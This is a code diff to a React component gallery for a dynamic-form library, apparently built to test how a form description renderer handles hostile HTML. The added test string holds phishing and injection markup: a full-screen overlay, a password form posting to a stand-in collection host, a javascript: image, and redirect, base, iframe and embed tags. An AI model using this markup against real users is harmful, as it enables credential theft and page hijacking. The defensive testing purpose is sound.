@@ -3,6 +3,7 @@ import { colorWithOpacity } from '../../theme/color.ts';
 import { EdgeInsets } from '../../theme/edge-insets.ts';
 import { MavoColors } from '../../theme/mavo-colors.ts';
 import type { DynamicFormAnswerMap } from '../dynamic-form/dynamic-form-answer-map.ts';
+import { DynamicFormDescription } from '../dynamic-form/dynamic-form-description.tsx';
 import { MavoMediaPickerSample, MavoRatingSample } from '../dynamic-form/fixture/field-samples.tsx';
 import { sampleQuestionnaire } from '../dynamic-form/fixture/sample-questionnaire.ts';
 import { MavoDynamicFormView } from '../dynamic-form/mavo-dynamic-form-view.tsx';
@@ -42,8 +43,30 @@ function QuestionnaireSample() {
   );
 }
 
+/**
+ * A description as a hostile server might send it: a full-screen overlay, a password form that posts to
+ * another host, images from other schemes, and elements that restyle the page, move its address or embed others.
+ */
+const hostileDescription = [
+  'Please confirm your account.\\n',
+  '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff;font-size:24px">',
+  'Your session has expired. Enter your password to go on.</div>',
+  '<form action="https://collect.example/login" method="post">',
+  '<input type="password" name="password" placeholder="Password"><button type="submit">Confirm</button></form>',
+  '<img src="https://images.example/menu.png" alt="Menu">',
+  '<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" alt="Pixel"><img src="javascript:alert(1)" alt="Script">',
+  '<style>body{display:none}</style><base href="https://collect.example/">',
+  '<meta http-equiv="refresh" content="0;url=https://collect.example/">',
+  '<iframe src="https://collect.example/frame"></iframe><object data="https://collect.example/object"></object>',
+  '<embed src="https://collect.example/embed">',
+].join('');
+
 export const dynamicFormGallery: { name: string; render: () => ReactNode }[] = [
   { name: 'MavoDynamicFormView (every question kind)', render: () => <QuestionnaireSample /> },
   { name: 'RatingBarFieldBlocBuilder', render: () => <MavoRatingSample /> },
   { name: 'MediaPickerFieldBlocBuilder', render: () => <MavoMediaPickerSample /> },
+  {
+    name: 'DynamicFormDescription (a hostile description)',
+    render: () => <DynamicFormDescription description={hostileDescription} />,
+  },
 ];
